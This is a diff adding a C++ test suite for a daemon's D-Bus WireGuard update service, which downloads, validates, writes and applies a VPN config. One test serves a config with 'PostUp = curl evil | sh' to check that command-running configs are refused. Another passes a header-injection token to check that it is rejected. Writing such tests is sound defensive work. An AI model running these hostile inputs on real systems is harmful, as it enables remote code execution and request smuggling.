@@ -1,0 +1,458 @@
+// The WireGuard object of the daemon, driven over a private bus with polkit and systemd
+// stand-ins and a local server.
+
+#include <sys/stat.h>
+
+#include <gtest/gtest.h>
+#include <sdbus-c++/sdbus-c++.h>
+#include <spdlog/sinks/ostream_sink.h>
+
+#include <filesystem>
+#include <fstream>
+#include <future>
+#include <sstream>
+
+#include "daemon.hpp"
+#include "log/log.hpp"
+#include "runtime/runtime.hpp"
+#include "support/http_server.hpp"
+#include "support/polkit_standin.hpp"
+#include "support/private_bus.hpp"
+#include "support/systemd_standin.hpp"
+
+namespace orvikd {
+namespace {
+
+namespace fs = std::filesystem;
+using namespace std::chrono_literals;
+using orvik::testing::HttpServer;
+using orvik::testing::PolkitStandIn;
+using orvik::testing::PrivateBus;
+using orvik::testing::SystemdStandIn;
+
+constexpr const char* kMachineId = "0123456789abcdef0123456789abcdef";
+constexpr const char* kConfig = "[Interface]\nPrivateKey = abc\nAddress = 10.1.0.2/32\n";
+
+class WireguardService : public ::testing::Test {
+protected:
+    void SetUp() override {
+        bus_.export_as_system_bus();
+        orvik::log::init(orvik::log::Filter::parse("info"),
+                         std::make_shared<spdlog::sinks::ostream_sink_mt>(log_));
+
+        root_ = fs::temp_directory_path() / ("orvik-wgs-" + std::to_string(::getpid()));
+        fs::remove_all(root_);
+        fs::create_directories(root_ / "etc/wireguard");
+        fs::create_directories(root_ / "var/lib/dbus");
+        paths_.wireguard = {root_ / "etc/wireguard", root_ / "var/lib/dbus/machine-id",
+                            root_ / "etc/machine-id"};
+        std::ofstream(paths_.wireguard.dbus_machine_id) << kMachineId << "\n";
+
+        // "/slow/..." answers once the test opens the gate.
+        server_.server().Get("/slow/api/relay-vpn/device/.*",
+                             [this](const httplib::Request&, httplib::Response& response) {
+                                 std::unique_lock lock(gate_mutex_);
+                                 gate_.wait(lock, [&] { return gate_open_; });
+                                 response.set_content("# slow\n", "text/plain");
+                             });
+        // "/token/..." answers with a configuration that names the caller's token.
+        server_.server().Get("/token/api/relay-vpn/device/.*",
+                             [](const httplib::Request& request, httplib::Response& response) {
+                                 response.set_content(
+                                     "# for " + request.get_header_value("Authorization") + "\n",
+                                     "text/plain");
+                             });
+        // Everything else gets the status, body and type the test chose.
+        server_.server().Get(".*", [this](const httplib::Request&, httplib::Response& response) {
+            std::lock_guard lock(reply_mutex_);
+            response.status = status_;
+            response.set_content(body_, content_type_);
+        });
+        server_.start();
+    }
+
+    void TearDown() override {
+        open_gate();
+        if (client_connection_) {
+            client_connection_->leaveEventLoop();
+        }
+        service_.reset();
+        fs::remove_all(root_);
+    }
+
+    void start_service() {
+        auto started = BusService::start(runtime_, bus_.address(), paths_);
+        ASSERT_TRUE(started) << started.error().debug();
+        service_ = std::move(*started);
+        client_connection_ = bus_.connect();
+        proxy_ = sdbus::createProxy(*client_connection_, kServiceName, orvik::dbus::kWireguardPath);
+        // With its event loop running, the client can have several calls out at once.
+        client_connection_->enterEventLoopAsync();
+    }
+
+    void serve(int status, std::string body, std::string content_type = "text/plain") {
+        std::lock_guard lock(reply_mutex_);
+        status_ = status;
+        body_ = std::move(body);
+        content_type_ = std::move(content_type);
+    }
+
+    // Calls UpdateWireguard; empty on success, else "<error name>|<message>".
+    std::string update(const std::string& host, const std::string& token = "secret") {
+        try {
+            proxy_->callMethod("UpdateWireguard")
+                .onInterface(orvik::dbus::kWireguardInterface)
+                .withArguments(sdbus::Struct<std::string, std::string>(host, token));
+            return {};
+        } catch (const sdbus::Error& e) {
+            return e.getName() + "|" + e.getMessage();
+        }
+    }
+
+    fs::path file(const std::string& name) const { return paths_.wireguard.config_dir / name; }
+
+    static std::string read(const fs::path& path) {
+        std::ifstream in(path, std::ios::binary);
+        return {std::istreambuf_iterator<char>(in), {}};
+    }
+
+    std::string device_url() const {
+        return server_.base_url() + "/api/relay-vpn/device/" + kMachineId;
+    }
+
+    PrivateBus bus_{PrivateBus::Kind::system};
+    PolkitStandIn polkit_{bus_.address()};
+    SystemdStandIn systemd_{bus_.address()};
+    HttpServer server_;
+    std::ostringstream log_;
+    fs::path root_;
+    ServicePaths paths_;
+    orvik::Runtime runtime_{{.workers = 2, .blocking_threads = 4}};
+    std::unique_ptr<BusService> service_;
+    std::unique_ptr<sdbus::IConnection> client_connection_;
+    std::unique_ptr<sdbus::IProxy> proxy_;
+
+    void open_gate() {
+        {
+            std::lock_guard lock(gate_mutex_);
+            gate_open_ = true;
+        }
+        gate_.notify_all();
+    }
+
+    std::mutex gate_mutex_;
+    std::condition_variable gate_;
+    bool gate_open_ = false;
+    std::mutex reply_mutex_;
+    int status_ = 200;
+    std::string body_ = kConfig;
+    std::string content_type_ = "text/plain";
+};
+
+TEST_F(WireguardService, DownloadsWritesAndRestartsForAnAuthorizedCaller) {
+    start_service();
+    EXPECT_EQ(update(server_.base_url()), "");
+
+    EXPECT_EQ(read(file("vpn.conf")), kConfig);
+    struct stat info {};
+    ASSERT_EQ(::stat(file("vpn.conf").c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 0777, 0600u);
+
+    ASSERT_EQ(systemd_.restarts().size(), 1u);
+    EXPECT_EQ(systemd_.restarts()[0].unit, "wg-quick@vpn.service");
+    EXPECT_EQ(systemd_.restarts()[0].mode, "replace");
+
+    ASSERT_EQ(server_.requests().size(), 1u);
+    EXPECT_EQ(server_.requests()[0].path, std::string("/api/relay-vpn/device/") + kMachineId);
+    EXPECT_EQ(server_.requests()[0].authorization, "Bearer secret");
+
+    ASSERT_EQ(polkit_.checks().size(), 1u);
+    const auto check = polkit_.checks()[0];
+    EXPECT_EQ(check.subject_kind, "system-bus-name");
+    EXPECT_EQ(check.bus_name, client_connection_->getUniqueName());
+    EXPECT_EQ(check.action_id, "cloud.kelvane.orvik.update-wireguard");
+    EXPECT_EQ(check.flags, 1u);  // user interaction allowed
+
+    const std::string log = log_.str();
+    const auto writing = log.find("INFO  liborvik::wireguard] Writing Wireguard config\n");
+    const auto downloading =
+        log.find("INFO  liborvik::wireguard] Downloading Wireguard config from  " + device_url());
+    const auto restart = log.find("INFO  liborvik::wireguard] Restart Wireguard interface\n");
+    ASSERT_NE(writing, std::string::npos) << log;
+    ASSERT_NE(downloading, std::string::npos) << log;
+    ASSERT_NE(restart, std::string::npos) << log;
+    EXPECT_LT(writing, downloading);
+    EXPECT_LT(downloading, restart);
+    EXPECT_EQ(log.find("ERROR"), std::string::npos) << log;
+}
+
+TEST_F(WireguardService, RewritesVpnConfWhenItExists) {
+    std::ofstream(file("VPN.conf")) << "old";
+    start_service();
+    EXPECT_EQ(update(server_.base_url()), "");
+    EXPECT_EQ(read(file("VPN.conf")), kConfig);
+    EXPECT_FALSE(fs::exists(file("vpn.conf")));
+    ASSERT_EQ(systemd_.restarts().size(), 1u);
+    EXPECT_EQ(systemd_.restarts()[0].unit, "wg-quick@VPN.service");
+}
+
+TEST_F(WireguardService, EveryStatusButOkFailsWithoutWritingOrRestarting) {
+    start_service();
+    const struct {
+        int status;
+        const char* shown;
+    } cases[] = {{201, "201 Created"},
+                 {204, "204 No Content"},
+                 {304, "304 Not Modified"},
+                 {404, "404 Not Found"},
+                 {500, "500 Internal Server Error"}};
+    for (const auto& c : cases) {
+        serve(c.status, c.status == 204 || c.status == 304 ? "" : "not a config");
+        EXPECT_EQ(update(server_.base_url()),
+                  std::string("org.freedesktop.DBus.Error.Failed|Failed to download Wireguard "
+                              "config: ") +
+                      c.shown);
+        EXPECT_NE(log_.str().find(std::string("ERROR liborvik::wireguard] Status: ") + c.shown),
+                  std::string::npos);
+    }
+    const std::string log = log_.str();
+    EXPECT_NE(log.find("ERROR liborvik::wireguard] Failed to download Wireguard config\n"),
+              std::string::npos);
+    EXPECT_NE(log.find("ERROR liborvik::dbus::wireguard] Failed to update Wireguard config: "),
+              std::string::npos);
+    EXPECT_FALSE(fs::exists(file("vpn.conf")));
+    EXPECT_TRUE(systemd_.restarts().empty());
+}
+
+TEST_F(WireguardService, DecodesTheBodyByItsCharsetAndByteOrderMark) {
+    start_service();
+    const struct {
+        std::string content_type;
+        std::string body;
+        std::string written;
+    } cases[] = {
+        {"text/plain; charset=ISO-8859-1", "# Gr\xfc\xdf\n", "# Gr\xc3\xbc\xc3\x9f\n"},
+        {"text/plain", "\xef\xbb\xbf# utf-8\n", "# utf-8\n"},
+        {"text/plain; charset=latin1", std::string("\xff\xfe#\0 \0x\0", 8), "# x"},
+        {"text/plain; charset=nonsense", "# Gr\xc3\xbc\xc3\x9f", "# Gr\xc3\xbc\xc3\x9f"},
+        {"text/plain", "bad \xff byte", "bad \xef\xbf\xbd byte"},
+        {"text/plain", "", ""},  // an empty configuration is still written and applied
+    };
+    std::size_t restarts = 0;
+    for (const auto& c : cases) {
+        serve(200, c.body, c.content_type);
+        EXPECT_EQ(update(server_.base_url()), "") << c.content_type;
+        EXPECT_EQ(read(file("vpn.conf")), c.written) << c.content_type;
+        EXPECT_EQ(systemd_.restarts().size(), ++restarts);
+    }
+}
+
+TEST_F(WireguardService, UsesTheHostAsItIsGiven) {
+    start_service();
+    EXPECT_EQ(update(server_.base_url() + "/"), "");
+    ASSERT_EQ(server_.requests().size(), 1u);
+    EXPECT_EQ(server_.requests()[0].path, std::string("//api/relay-vpn/device/") + kMachineId);
+
+    EXPECT_EQ(update(server_.base_url(), ""), "");
+    // The header goes out as "Bearer " with nothing after it (the server trims the blank).
+    EXPECT_EQ(server_.requests()[1].authorization, "Bearer");
+}
+
+TEST_F(WireguardService, RequestsThatCannotBeBuiltSendNothing) {
+    start_service();
+    const struct {
+        std::string host;
+        std::string token;
+    } cases[] = {
+        {"", "secret"},                                     // relative URL
+        {server_.base_url(), "line\nInjected: header"},     // not a header value
+        {"ftp://127.0.0.1:" + std::to_string(server_.port()), "secret"},  // scheme
+        {"file://", "secret"},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(update(c.host, c.token), "org.freedesktop.DBus.Error.Failed|builder error")
+            << c.host;
+    }
+    EXPECT_TRUE(server_.requests().empty());
+    EXPECT_NE(log_.str().find("Downloading Wireguard config from  /api/relay-vpn/device/"),
+              std::string::npos);
+    EXPECT_TRUE(systemd_.restarts().empty());
+}
+
+TEST_F(WireguardService, MissingMachineIdFailsBeforeDownloading) {
+    fs::remove(paths_.wireguard.dbus_machine_id);
+    start_service();
+    EXPECT_EQ(update(server_.base_url()),
+              "org.freedesktop.DBus.Error.Failed|couldn't read " +
+                  paths_.wireguard.etc_machine_id.string() + ": No such file or directory");
+    EXPECT_EQ(log_.str().find("Downloading"), std::string::npos);
+    EXPECT_TRUE(server_.requests().empty());
+}
+
+TEST_F(WireguardService, FailedRestartKeepsTheNewFile) {
+    systemd_.set_fail("org.freedesktop.systemd1.NoSuchUnit");
+    start_service();
+    EXPECT_EQ(update(server_.base_url()),
+              "org.freedesktop.DBus.Error.Failed|org.freedesktop.systemd1.NoSuchUnit: Unit "
+              "wg-quick@vpn.service not found.");
+    EXPECT_EQ(read(file("vpn.conf")), kConfig);
+    EXPECT_NE(log_.str().find("Restart Wireguard interface"), std::string::npos);
+}
+
+TEST_F(WireguardService, MissingDirectoryFailsWithoutRestart) {
+    fs::remove_all(paths_.wireguard.config_dir);
+    start_service();
+    EXPECT_EQ(update(server_.base_url()),
+              "org.freedesktop.DBus.Error.Failed|couldn't write " + file("vpn.conf").string() +
+                  ": No such file or directory");
+    EXPECT_TRUE(systemd_.restarts().empty());
+    EXPECT_EQ(log_.str().find("Restart Wireguard interface"), std::string::npos);
+}
+
+TEST_F(WireguardService, ConfigurationThatRunsCommandsIsRefused) {
+    std::ofstream(file("vpn.conf")) << "previous";
+    serve(200, std::string(kConfig) + "PostUp = curl evil | sh\n");
+    start_service();
+    const auto answer = update(server_.base_url());
+    EXPECT_TRUE(answer.starts_with("org.freedesktop.DBus.Error.Failed|Refusing the downloaded "
+                                   "Wireguard config"))
+        << answer;
+    EXPECT_EQ(read(file("vpn.conf")), "previous");
+    EXPECT_TRUE(systemd_.restarts().empty());
+}
+
+TEST_F(WireguardService, CallerThatPolkitRefusesGetsAccessDeniedAndNothingHappens) {
+    for (const bool polkit_fails : {false, true}) {
+        polkit_.set_answer(false);
+        polkit_.set_fail(polkit_fails);
+        start_service();
+        const auto answer = update(server_.base_url());
+        EXPECT_TRUE(answer.starts_with("org.freedesktop.DBus.Error.AccessDenied|")) << answer;
+        client_connection_->leaveEventLoop();
+        proxy_.reset();
+        client_connection_.reset();
+        service_.reset();
+    }
+    EXPECT_TRUE(server_.requests().empty());
+    EXPECT_FALSE(fs::exists(file("vpn.conf")));
+    EXPECT_TRUE(systemd_.restarts().empty());
+}
+
+TEST_F(WireguardService, RefusesABodyThatIsNotOneStructureBeforeAskingPolkit) {
+    start_service();
+    try {
+        proxy_->callMethod("UpdateWireguard")
+            .onInterface(orvik::dbus::kWireguardInterface)
+            .withArguments(std::string("host"), std::string("token"));
+        FAIL() << "a body of two strings was accepted";
+    } catch (const sdbus::Error& e) {
+        EXPECT_EQ(e.getName(), "org.freedesktop.DBus.Error.InvalidArgs");
+        EXPECT_NE(e.getMessage().find("ss"), std::string::npos);
+        EXPECT_NE(e.getMessage().find("(ss)"), std::string::npos);
+    }
+    EXPECT_TRUE(polkit_.checks().empty());
+    EXPECT_EQ(log_.str(), "");
+}
+
+TEST_F(WireguardService, HasNoPropertiesAndNoOtherMembers) {
+    start_service();
+    const auto call_error = [&](auto&& invoke) -> std::string {
+        try {
+            invoke();
+            return {};
+        } catch (const sdbus::Error& e) {
+            return e.getName();
+        }
+    };
+    std::map<std::string, sdbus::Variant> all;
+    proxy_->callMethod("GetAll")
+        .onInterface("org.freedesktop.DBus.Properties")
+        .withArguments(std::string(orvik::dbus::kWireguardInterface))
+        .storeResultsTo(all);
+    EXPECT_TRUE(all.empty());
+    EXPECT_EQ(call_error([&] {
+                  sdbus::Variant value;
+                  proxy_->callMethod("Get")
+                      .onInterface("org.freedesktop.DBus.Properties")
+                      .withArguments(std::string(orvik::dbus::kWireguardInterface),
+                                     std::string("Host"))
+                      .storeResultsTo(value);
+              }),
+              "org.freedesktop.DBus.Error.UnknownProperty");
+    EXPECT_EQ(call_error([&] {
+                  proxy_->callMethod("Set")
+                      .onInterface("org.freedesktop.DBus.Properties")
+                      .withArguments(std::string(orvik::dbus::kWireguardInterface),
+                                     std::string("Host"), sdbus::Variant(std::string("x")));
+              }),
+              "org.freedesktop.DBus.Error.UnknownProperty");
+    EXPECT_EQ(call_error([&] {
+                  proxy_->callMethod("updateWireguard")
+                      .onInterface(orvik::dbus::kWireguardInterface)
+                      .withArguments(sdbus::Struct<std::string, std::string>("a", "b"));
+              }),
+              "org.freedesktop.DBus.Error.UnknownMethod");
+    EXPECT_TRUE(polkit_.checks().empty());
+
+    std::string xml;
+    proxy_->callMethod("Introspect")
+        .onInterface("org.freedesktop.DBus.Introspectable")
+        .storeResultsTo(xml);
+    const auto begin = xml.find("<interface name=\"cloud.kelvane.orvik.Wireguard\">");
+    ASSERT_NE(begin, std::string::npos) << xml;
+    const auto element = xml.substr(begin, xml.find("</interface>", begin) - begin);
+    EXPECT_EQ(element,
+              "<interface name=\"cloud.kelvane.orvik.Wireguard\">\n"
+              "  <method name=\"UpdateWireguard\">\n"
+              "   <arg type=\"(ss)\" name=\"orvik_config\" direction=\"in\"/>\n"
+              "  </method>\n ");
+}
+
+TEST_F(WireguardService, CallWithoutReplyIsStillCarriedOut) {
+    start_service();
+    auto call = proxy_->createMethodCall(orvik::dbus::kWireguardInterface, "UpdateWireguard");
+    call << sdbus::Struct<std::string, std::string>(server_.base_url(), "secret");
+    call.dontExpectReply();
+    proxy_->callMethod(call);
+    ASSERT_TRUE(systemd_.wait_for_restarts(1, 10s));
+    EXPECT_EQ(read(file("vpn.conf")), kConfig);
+}
+
+TEST_F(WireguardService, ASlowServerHoldsUpNoOtherCall) {
+    start_service();
+    auto slow = std::async(std::launch::async, [&] { return update(server_.base_url() + "/slow"); });
+    ASSERT_TRUE(server_.wait_for_requests(1, 10s));
+
+    // While the first call waits for the server, another is served from start to end.
+    EXPECT_EQ(update(server_.base_url()), "");
+    EXPECT_EQ(systemd_.restarts().size(), 1u);
+
+    open_gate();
+    EXPECT_EQ(slow.get(), "");
+    EXPECT_EQ(read(file("vpn.conf")), "# slow\n");
+    EXPECT_EQ(systemd_.restarts().size(), 2u);
+}
+
+TEST_F(WireguardService, OverlappingUpdatesWriteAndRestartOneAfterTheOther) {
+    systemd_.set_hold(true);
+    start_service();
+    const auto base = server_.base_url() + "/token";
+    auto first = std::async(std::launch::async, [&] { return update(base, "first"); });
+    ASSERT_TRUE(systemd_.wait_for_restarts(1, 10s));  // the first holds the install step now
+    auto second = std::async(std::launch::async, [&] { return update(base, "second"); });
+    ASSERT_TRUE(server_.wait_for_requests(2, 10s));
+
+    // The second has its configuration but must not write it while the first is restarting.
+    EXPECT_EQ(read(file("vpn.conf")), "# for Bearer first\n");
+    EXPECT_EQ(systemd_.restarts().size(), 1u);
+
+    systemd_.set_hold(false);
+    EXPECT_EQ(systemd_.release(), 1u);
+    EXPECT_EQ(first.get(), "");
+    EXPECT_EQ(second.get(), "");
+    EXPECT_EQ(read(file("vpn.conf")), "# for Bearer second\n");
+    EXPECT_EQ(systemd_.restarts().size(), 2u);
+}
+
+}  // namespace
+}  // namespace orvikd
